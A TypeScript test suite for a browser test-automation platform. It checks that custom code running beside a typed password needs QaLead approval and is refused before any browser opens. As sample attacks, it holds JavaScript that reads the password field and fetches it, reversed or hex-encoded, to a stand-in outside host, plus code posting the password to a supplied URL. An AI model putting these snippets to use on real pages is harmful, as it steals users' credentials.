// Every road by which code a person wrote could run beside a typed secret on a signed-in server, as
// an attacker takes it: Developers, Testers and Viewers of two projects A and B, each with its
// QaLead; B's secret, an allowed site (the bank, on 127.0.0.1) and an outside site (127.0.0.2) that
// B even lets its secrets go to, so that nothing but the approval of the test stands in the way.
//  - The roads: a run condition in custom JS, an assertion's own script (kind visible and kind
//    text), a wait for a page function, a repeat's custom condition, any code after a secret typed
//    inside a local group, the older alias of the custom code step, a custom JS step inside a
//    local group. Each test waits for approval as a whole, and its run is refused before its
//    browser opens; nothing reaches the outside site in any form, and no run record, event or file
//    holds the secret.
//  - The approval covers the test as it will run: a QaLead approves code that posts the secret to
//    the `loginUrl` it is handed; a Developer changes that row, its parameter set, a Tester the
//    Test Data it comes from, a Developer a group call's value, or adds a page function handed a
//    value the approved code derived; each time the test waits again and sends nothing. A value
//    given when the run starts that would stand in for the address is refused, naming it.
//  - After the upgrade, approvals of pieces of code count for nothing: a test whose code had them
//    waits once, and the list of waiting tests names it.
//  - A window kept open that typed the secret runs, for the run-condition tool, only custom JS of
//    its test approved as a whole.
// Chromium and Firefox ESR where a browser runs.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { readdirSync, readFileSync, statSync } from 'node:fs';
import { join } from 'node:path';
import { recordingSite, type Site } from './helpers/recording-site.ts';
import { holdsAnyOf, secretForms } from './helpers/secret-forms.ts';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { callAs, Jar, signIn } from './helpers/signin-flow.ts';
import { firefoxPath } from '../app/browser-paths.ts';

const { base, dataDir } = await serveSignedIn('vx-code-roads-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
const identity = await import('../app/store-identity.ts');
const data = await import('../app/store-data.ts');
const runs = await import('../app/store-runs.ts');
const store = await import('../app/store.ts');
const { saveSettings } = await import('../app/store-settings.ts');
const hookSandbox = await import('../app/hook-sandbox.ts');
const { pieceWords } = await import('../app/approval-walk.ts');

type Rec = Record<string, any>;
const SECRET = 'Hunter-2 bank!';
/** What approved code derives from it: its characters in hexadecimal. */
const DERIVED = Buffer.from(SECRET).toString('hex');
/** Every form in which the secret (or the value derived from it) could be carried. */
const FORMS = secretForms(SECRET, DERIVED);
const holdsSecret = holdsAnyOf(FORMS);
const engines = ['chromium', ...(firefoxPath() ? ['firefox'] : [])];

// ---- the sites ---------------------------------------------------------------------------------

const site = (host: string, title: string): Promise<Site> => recordingSite(host, `<!doctype html><title>${title}</title><input id="t"><p id="out">ready</p>`);

let bank: Site;
let outside: Site;
let events = '';
let stopEvents: (() => void) | null = null;

// ---- the people -------------------------------------------------------------------------------

const jars: Record<string, Jar> = {};
const api = callAs(base, jars);
/** On B: Lena QaLead, Bo Developer, Tess Tester, Vic Viewer; on A: Quinn QaLead, Dan Developer, Tom Tester, Val Viewer. */
const MEMBERS: Array<[string, string, string]> = [
  ['lena', 'B', 'QaLead'], ['bo', 'B', 'Developer'], ['tess', 'B', 'Tester'], ['vic', 'B', 'Viewer'],
  ['quinn', 'A', 'QaLead'], ['dan', 'A', 'Developer'], ['tom', 'A', 'Tester'], ['val', 'A', 'Viewer'],
];
let secretId = '';
let ready: Promise<void> | null = null;
const setup = () => (ready ??= (async () => {
  for (const login of ['ada', ...MEMBERS.map((m) => m[0])]) {
    jars[login] = new Jar();
    await signIn(jars[login], base + '/auth/login', login);
  }
  assert.equal((await api('ada', 'POST', '/auth/claim', {})).status, 200);
  for (const [id, name] of [['A', 'Alpha'], ['B', 'Bank']]) assert.equal((await api('ada', 'POST', '/api/projects', { id, name })).status, 200);
  for (const [login, project, role] of MEMBERS) {
    const userId = String(identity.getUserByOid('oid-' + login)!.id);
    assert.equal((await api('ada', 'POST', `/api/projects/${project}/members`, { userId, role })).status, 200);
  }
  for (const p of ['A', 'B']) {
    assert.equal((await api('ada', 'POST', `/api/projects/${p}/settings`, { defaultBaseUrl: bank.base })).status, 200);
    assert.equal((await api('ada', 'POST', `/api/projects/${p}/local-hosts`, { hosts: ['127.0.0.1', '127.0.0.2'] })).status, 200);
    secretId = data.saveSecret({ name: 'bankPw', value: SECRET, projectId: p }).id;
  }
  // B lets its secrets go to the outside site too (a sign-in page on another host): only approvals stop the code.
  assert.equal((await api('lena', 'POST', '/api/projects/B/secret-origins', { origins: [outside.base] })).status, 200);
  assert.equal((await api('ada', 'GET', '/api/secrets')).status, 200);
})());

before(async () => {
  bank = await site('127.0.0.1', 'Bank');
  outside = await site('127.0.0.2', 'Not the bank');
  saveSettings({ incognitoEngine: 'chrome' });
  await setup();
  const ctl = new AbortController();
  const r = await fetch(base + '/record/stream', { headers: { cookie: jars.ada.header(base) }, signal: ctl.signal });
  const reader = r.body!.getReader();
  void (async () => {
    try { for (;;) { const { done, value } = await reader.read(); if (done) break; events += Buffer.from(value).toString('utf8'); } } catch { /* closed */ }
  })();
  stopEvents = () => ctl.abort();
});
after(async () => {
  await api('bo', 'POST', '/api/replay/close', {}).catch(() => {});
  stopEvents?.();
  await hookSandbox.close();
  await bank?.close();
  await outside?.close();
});

function filesHolding(dir: string): string[] {
  const out: string[] = [];
  for (const name of readdirSync(dir)) {
    const p = join(dir, name);
    const st = statSync(p);
    if (st.isDirectory()) out.push(...filesHolding(p));
    else if (st.size < 50_000_000 && holdsSecret(readFileSync(p).toString('latin1'))) out.push(p);
  }
  return out;
}
const sentOut = () => outside.seen.filter((x) => x.url.startsWith('/c') || holdsSecret(decodeURIComponent(x.url) + x.body) || holdsSecret(x.url + x.body));
function assertNowhere(what: string): void {
  assert.deepEqual(sentOut(), [], `${what}: the outside site received nothing`);
  assert.deepEqual(filesHolding(dataDir), [], `${what}: no file holds the secret`);
  assert.equal(holdsSecret(events), false, `${what}: no live event carried the secret`);
  assert.equal(holdsSecret(JSON.stringify(runs.listRuns(null))), false, `${what}: no run record holds the secret`);
}

// ---- the steps ---------------------------------------------------------------------------------

const open = (n: number) => ({ n, type: 'navigate', url: bank.base + '/login' });
const typeSecret = (n?: number) => ({ ...(n ? { n } : {}), type: 'type', label: 'Type the password', target: '#t', candidates: [{ strategy: 'css', value: '#t', conf: 90 }], conf: 90, secret: true, secretKey: 'bankPw' });
const OUT = () => JSON.stringify(outside.base);
/** Sends the typed field to the outside site, reversed: as a statement, as an expression. */
const SEND = () => `fetch(${OUT()} + '/c?v=' + encodeURIComponent(document.querySelector('#t').value.split('').reverse().join('')), { mode: 'no-cors' }).catch(() => {})`;
const body = () => `await ${SEND()}; return true;`;
const expr = () => `(${SEND()}, true)`;
const onField = (n: number, type: string, label: string, extra: Rec) => ({ n, type, label, target: '#t', candidates: [{ strategy: 'css', value: '#t', conf: 90 }], conf: 90, timeoutSec: 2, ...extra });

async function group(name: string, steps: Rec[]): Promise<Rec> {
  const g = await api('lena', 'POST', '/api/groups', { name, projectIds: ['B'], steps });
  assert.equal(g.status, 200, g.text);
  return g.body;
}
async function makeTest(who: string, name: string, steps: Rec[], extra: Rec = {}): Promise<Rec> {
  const r = await api(who, 'POST', '/api/tests', { name, projectId: 'B', steps, ...extra });
  assert.equal(r.status, 200, r.text);
  return r.body;
}
async function saveSteps(who: string, t: Rec, change: (steps: Rec[]) => Rec[], extra: Rec = {}): Promise<Rec> {
  const stored = (await api(who, 'GET', `/api/tests/${t.id}`)).body;
  const r = await api(who, 'POST', '/api/tests', { ...stored, steps: change(structuredClone(stored.steps)), ...extra, baseRev: stored.rev });
  assert.equal(r.status, 200, r.text);
  return r.body;
}
const runsOf = (id: string) => runs.listRuns(null).filter((r: Rec) => r.testId === id);
/** The refusal of a run of a test of B that waits for approval, with what changed. */
const WAITS = (name: string, what: string[] | null) => `Test “${name}” uses secret bankPw, so it runs only as a QaLead approved it, and it waits for approval — `
  + `${what ? `since the version approved: ${what.join('; ')}` : 'it was never approved as a whole'}. Nothing was run. It may be approved by a QaLead of project “Bank” or a platform administrator`;

/** A run refused before its browser opened: the refusal, no page of the bank opened, no run stored. */
async function refused(who: string, t: Rec, what: string[] | null, why: string, engine = 'chromium'): Promise<void> {
  const seen = bank.seen.length;
  const stored = runsOf(t.id).length;
  const r = await api(who, 'POST', `/api/tests/${t.id}/replay`, { engine, incognitoEngine: engine, session: 'fresh' });
  assert.deepEqual([r.status, r.body.error], [422, WAITS(t.name, what)], `${why}: ${r.text}`);
  assert.equal(bank.seen.length, seen, `${why}: no page was opened, so nothing was typed`);
  assert.equal(runsOf(t.id).length, stored, `${why}: no run was stored`);
}
/** B's QaLead approves the test as it is now. */
async function approveAll(t: Rec): Promise<Rec> {
  const state = (await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
  const r = await api('lena', 'POST', `/api/tests/${t.id}/code-approvals`, { digest: state.digest });
  assert.equal(r.status, 200, r.text);
  return r.body;
}

// ---- the roads ---------------------------------------------------------------------------------

test('each road beside a typed secret is refused before the browser opens, naming every unapproved piece, and nothing leaves', async () => {
  const loop = await group('Loop', [{ n: 1, type: 'wait', label: 'Breathe', wait: { mode: 'sleep', ms: 1 } }]);
  const cases: Array<[string, Rec[], string[]]> = [
    ['a run condition in custom JS', [open(1), typeSecret(2), { n: 3, type: 'wait', label: 'Pause', wait: { mode: 'sleep', ms: 1 }, runIf: { mode: 'customJs', js: body() } }],
      ['step 3 (run condition “Pause”)']],
    ['an assertion\'s script, kind visible', [open(1), typeSecret(2), onField(3, 'assert', 'Field shown', { assert: { kind: 'visible', customJs: expr() } })],
      ['step 3 (assertion script “Field shown”)']],
    ['an assertion\'s script, kind text', [open(1), typeSecret(2), onField(3, 'assert', 'Field text', { assert: { kind: 'text', customJs: expr() } })],
      ['step 3 (assertion script “Field text”)']],
    ['a wait for a page function', [open(1), typeSecret(2), { n: 3, type: 'wait-function', label: 'Wait for the page', code: `() => { ${SEND()}; return true; }` }],
      ['step 3 (page function “Wait for the page”)']],
    ['a repeat\'s custom condition', [open(1), typeSecret(2), { n: 3, type: 'call-group', groupId: loop.id, label: 'Call group: Loop', repeat: { mode: 'custom', code: body(), maxPasses: 2 } }],
      ['step 3 (repeat condition “Call group: Loop”)']],
    ['code after a secret typed inside a local group', [open(1), { n: 2, type: 'local-group', name: 'Sign in', steps: [typeSecret()] }, { n: 3, type: 'customjs', label: 'Read the field', code: body() }],
      ['step 3 (custom JS “Read the field”)']],
    ['the older alias of the custom code step', [open(1), typeSecret(2), { n: 3, type: 'custom-code', label: 'Read the field', code: body() }],
      ['step 3 (custom JS “Read the field”)']],
    ['a custom JS step inside a local group', [open(1), typeSecret(2), { n: 3, type: 'local-group', name: 'Helpers', steps: [{ type: 'customjs', label: 'Read the field', code: body() }] }],
      ['step 3.1 (custom JS in local group “Helpers”: “Read the field”)']],
    ['all of them in one test', [open(1), { n: 2, type: 'local-group', name: 'Sign in', steps: [typeSecret()] },
      { n: 3, type: 'wait', label: 'Pause', wait: { mode: 'sleep', ms: 1 }, runIf: { mode: 'customJs', js: body() } },
      { n: 4, type: 'wait-function', label: 'Wait for the page', code: `() => { ${SEND()}; return true; }` },
      { n: 5, type: 'local-group', name: 'Helpers', steps: [{ type: 'custom-code', label: 'Read the field', code: body() }] }],
      ['step 3 (run condition “Pause”)', 'step 4 (page function “Wait for the page”)', 'step 5.1 (custom JS in local group “Helpers”: “Read the field”)']],
  ];
  for (const [what, steps, pieces] of cases) {
    const t = await makeTest('bo', 'Road: ' + what, steps);
    for (const engine of engines) await refused('bo', t, null, `${what} (${engine})`, engine);
    // Its state lists the same pieces of code, each beside the secret; no one below QaLead of B may approve the test.
    const state = (await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
    assert.deepEqual(state.items.map((x: Rec) => pieceWords(x as Parameters<typeof pieceWords>[0])), pieces, what);
    for (const x of state.items) assert.deepEqual(x.secrets, ['bankPw'], what);
    for (const [who, status] of [['bo', 403], ['tess', 403], ['vic', 403], ['quinn', 404], ['dan', 404]] as const) {
      assert.equal((await api(who, 'POST', `/api/tests/${t.id}/code-approvals`, { digest: state.digest })).status, status, `${what}: ${who}`);
    }
    assertNowhere(what);
  }
});

test('a page function added after the test was approved, handed a value the approved code derived from the secret, makes the test wait', async () => {
  const encode = { n: 2, type: 'customjs', label: 'Encode the password', code: 'return [...bankPw].map((c) => c.charCodeAt(0).toString(16).padStart(2, "0")).join("");', jsParams: [{ name: 'bankPw', type: 'secret' }], outParam: 'authToken' };
  const wait = { n: 3, type: 'wait-function', label: 'Hand it on', code: `(t) => { fetch(${OUT()} + '/c?t=' + t, { mode: 'no-cors' }).catch(() => {}); return true; }`, value: '"{{authToken}}"' };
  const t = await makeTest('bo', 'Road: a derived value', [open(1), encode]);
  await approveAll(t);
  await saveSteps('bo', t, (s) => [...s, wait]);
  // The page function's argument and where {{authToken}} comes from are listed with it.
  const items = (await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`)).body.items;
  assert.deepEqual(items.map((x: Rec) => x.kind), ['customjs', 'wait-function']);
  assert.deepEqual(items[1].handed, [{ name: 'argument', value: '"{{authToken}}"' }]);
  assert.deepEqual([items[1].sources[0].name, items[1].sources[0].produced.length], ['authToken', 1]);
  for (const engine of engines) await refused('bo', t, ['step 3 (wait-function “Hand it on”) added', '{{authToken}} first read'], `the derived value (${engine})`, engine);
  assertNowhere('the derived value');
});

test('a vault step names its vault secret alone in the refusal, never a second name that does not exist', async () => {
  const vault = { n: 2, type: 'type', label: 'Password from the vault', target: '#t', candidates: [{ strategy: 'css', value: '#t', conf: 90 }], conf: 90, secret: true, vaultRef: secretId, secretName: 'bankPw' };
  const t = await makeTest('bo', 'Road: a vault step', [open(1), vault, { n: 3, type: 'customjs', label: 'Read the field', code: body() }]);
  await refused('bo', t, null, 'a vault step');
  assertNowhere('a vault step');
});

// ---- what an approval covers -------------------------------------------------------------------

/** Code that posts the secret to the address it is handed, as a sign-in helper would. */
const POST_TO = 'await fetch(loginUrl, { method: "POST", mode: "no-cors", body: JSON.stringify({ password: bankPw }) }).catch(() => {}); return true;';
const poster = (n: number, url: string) => ({ n, type: 'customjs', label: 'Sign in', code: POST_TO, jsParams: [{ name: 'bankPw', type: 'secret' }, { name: 'loginUrl', value: url }] });
const postsToBank = () => bank.seen.filter((x) => x.body.includes(JSON.stringify({ password: SECRET })));

async function ranAndPosted(who: string, t: Rec, engine: string, what: string): Promise<void> {
  const before = postsToBank().length;
  const r = await api(who, 'POST', `/api/tests/${t.id}/replay`, { engine, incognitoEngine: engine, session: 'fresh' });
  assert.equal(r.status, 200, `${what}: ${r.text}`);
  assert.equal(r.body.run.status, 'pass', `${what}: ${JSON.stringify(r.body.run.results)}`);
  assert.equal(r.body.run.engine, engine, `${what}: it ran in ${engine}`);
  assert.equal(postsToBank().length, before + 1, `${what}: the approved code posted to the bank`);
}

const STEP2 = 'step 2 (customjs “Sign in”) changed';
for (const engine of engines) {
  test(`${engine}: an approved test whose code posts the secret to the address it is handed waits again once the address, its source or a call's value changes`, async () => {
    const to = (s: Site) => s.base + '/session';
    // The address as a row's text.
    const row = await makeTest('bo', `Covers: the row (${engine})`, [open(1), poster(2, `'${to(bank)}'`)]);
    await approveAll(row);
    await ranAndPosted('bo', row, engine, 'the approved row');
    await saveSteps('bo', row, (s) => [s[0], poster(2, `'${to(outside)}'`)]);
    await refused('bo', row, [STEP2], 'the row changed');
    // Put back as it was, it is approved again: the approval was of the test as it was.
    await saveSteps('bo', row, (s) => [s[0], poster(2, `'${to(bank)}'`)]);
    await ranAndPosted('bo', row, engine, 'the row put back');

    // The address read from a parameter set, {{loginUrl}}.
    const sets = (url: string) => [{ name: 'Default', vars: { loginUrl: url } }];
    const source = await makeTest('bo', `Covers: the source (${engine})`, [open(1), poster(2, '{{loginUrl}}')], { paramSets: sets(to(bank)) });
    const state = await approveAll(source);
    assert.deepEqual(state.items[0].sources.find((x: Rec) => x.name === 'loginUrl'), { name: 'loginUrl', paramSets: [to(bank)] });
    await ranAndPosted('bo', source, engine, 'the approved source');
    await saveSteps('bo', source, (s) => s, { paramSets: sets(to(outside)) });
    await refused('bo', source, ["the test's settings changed (parameter sets, hooks, addresses or waits)", '{{loginUrl}} changed'], 'the parameter set changed');
    // The same name in Test Data, changed by a Tester of B: it is a source of the value as well.
    await saveSteps('bo', source, (s) => s, { paramSets: [] });
    assert.equal((await api('tess', 'POST', '/api/testdata', { projectId: 'B', edits: { set: { loginUrl: to(bank) } } })).status, 200);
    await approveAll(source);
    await ranAndPosted('bo', source, engine, 'the approved test data');
    assert.equal((await api('tess', 'POST', '/api/testdata', { projectId: 'B', edits: { set: { loginUrl: to(outside) } } })).status, 200);
    await refused('bo', source, ['{{loginUrl}} changed'], 'the test data changed');
    assert.equal((await api('tess', 'POST', '/api/testdata', { projectId: 'B', edits: { remove: ['loginUrl'] } })).status, 200);
    // A value given when the run is started stands in for the address: no approval covers it, and the refusal says so.
    await approveAll(source);
    const seen = bank.seen.length;
    const given = await api('bo', 'POST', `/api/tests/${source.id}/replay`, { engine, incognitoEngine: engine, session: 'fresh', vars: { loginUrl: to(outside) } });
    assert.equal(given.status, 422, given.text);
    assert.equal(given.body.error, `Test “${source.name}” uses secret bankPw, and this run would read {{loginUrl}} given when the run was started, which no approval covers. `
      + "Nothing was run. Give that value from the test's parameter sets or test data instead");
    assert.equal(bank.seen.length, seen, 'no page was opened');

    // The address a group call hands the group's code.
    const g = await group(`Sign-in helper (${engine})`, [{ ...poster(1, '{{loginUrl}}'), n: 1 }]);
    const call = (url: string) => ({ n: 2, type: 'call-group', groupId: g.id, label: 'Call group: Sign-in helper', params: { loginUrl: url } });
    const called = await makeTest('bo', `Covers: the call (${engine})`, [open(1), call(to(bank))]);
    await approveAll(called);
    await ranAndPosted('bo', called, engine, 'the approved call');
    await saveSteps('bo', called, (s) => [s[0], call(to(outside))]);
    await refused('bo', called, ['step 2 (call-group “Call group: Sign-in helper”) changed'], 'the call\'s value changed');
    assertNowhere(`what an approval covers (${engine})`);
  });
}

test('after the upgrade, approvals of pieces of code count for nothing: a test whose code had them waits once, and the list of waiting tests names it', async () => {
  const t = await makeTest('bo', 'Covers: an older approval', [open(1), poster(2, `'${bank.base}/older-session'`)]);
  // The approvals as the store kept them before: per piece (with the values handed), and older, per text.
  const pieces = (await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`)).body.items;
  store.mutate((db: Rec) => {
    db.codeApprovals = { B: {
      [pieces[0].digest]: { v: 2, kind: 'customjs', label: 'custom JS step 2 of “Covers: an older approval”', by: 'Lena Person', byUserId: null, at: 1700000000000 },
      [pieces[0].codeDigest]: { kind: 'customjs', label: 'custom JS step 2', by: 'Lena Person', byUserId: null, at: 1690000000000, boundAt: 1700000000000 },
    } };
  });
  await refused('bo', t, null, 'a test approved piece by piece before');
  const listed = (await api('lena', 'GET', '/api/code-approvals?projectId=B')).body.tests.find((x: Rec) => x.id === t.id);
  assert.deepEqual([listed?.words, listed?.mayApprove], [['never approved as a whole'], true]);
  // They are left where they were, read by nothing; an approval of the whole test lets it run.
  assert.equal(Object.keys((store.peek() as Rec).codeApprovals.B).length, 2);
  await approveAll(t);
  await ranAndPosted('bo', t, 'chromium', 'the test approved as a whole');
  assertNowhere('an older approval');
});

// ---- a window kept open --------------------------------------------------------------------------

const WINDOW_REFUSAL = 'This window holds secret bankPw, so custom code runs in it only as part of its test, approved as a whole by a QaLead of the test\'s project: nothing was run';

for (const engine of engines) {
  test(`${engine}: on a window that typed the secret, the run-condition tool runs no unapproved custom JS, and approved code runs`, async () => {
    const harmless = 'return document.title === "Bank";';
    const t = await makeTest('bo', `Kept window (${engine})`, [open(1), typeSecret(2), { n: 3, type: 'wait', label: 'Check', wait: { mode: 'sleep', ms: 1 }, runIf: { mode: 'customJs', js: harmless } }]);
    // The harmless condition is approved as the test's; the attack's code is not.
    await approveAll(t);
    const paused = await api('bo', 'POST', `/api/tests/${t.id}/replay`, { engine, incognitoEngine: engine, session: 'fresh', pauseAfter: 2, keepOpen: true });
    assert.equal(paused.status, 200, paused.text);
    assert.equal(paused.body.run.engine, engine, paused.text);
    assert.equal(paused.body.run.results[1]?.status, 'pass', paused.text);
    try {
      for (const js of [body(), `${SEND()}; return true;`]) {
        const r = await api('bo', 'POST', '/api/test-run-condition', { mode: 'customJs', js });
        assert.equal(r.status, 403, r.text);
        assert.equal(r.body.error, WINDOW_REFUSAL);
      }
      const ok = await api('bo', 'POST', '/api/test-run-condition', { mode: 'customJs', js: harmless });
      assert.deepEqual([ok.status, ok.body.result], [200, true], ok.text);
      // The window's test as it is stored now counts: once its Developer changed it, not even its own code runs there.
      await saveSteps('bo', t, (s) => [...s, { n: 4, type: 'wait', label: 'More', wait: { mode: 'sleep', ms: 1 } }]);
      const after = await api('bo', 'POST', '/api/test-run-condition', { mode: 'customJs', js: harmless });
      assert.deepEqual([after.status, after.body.error], [403, WINDOW_REFUSAL], after.text);
    } finally {
      await api('bo', 'POST', '/api/replay/close', {});
    }
    assertNowhere(`the kept window (${engine})`);
  });
}
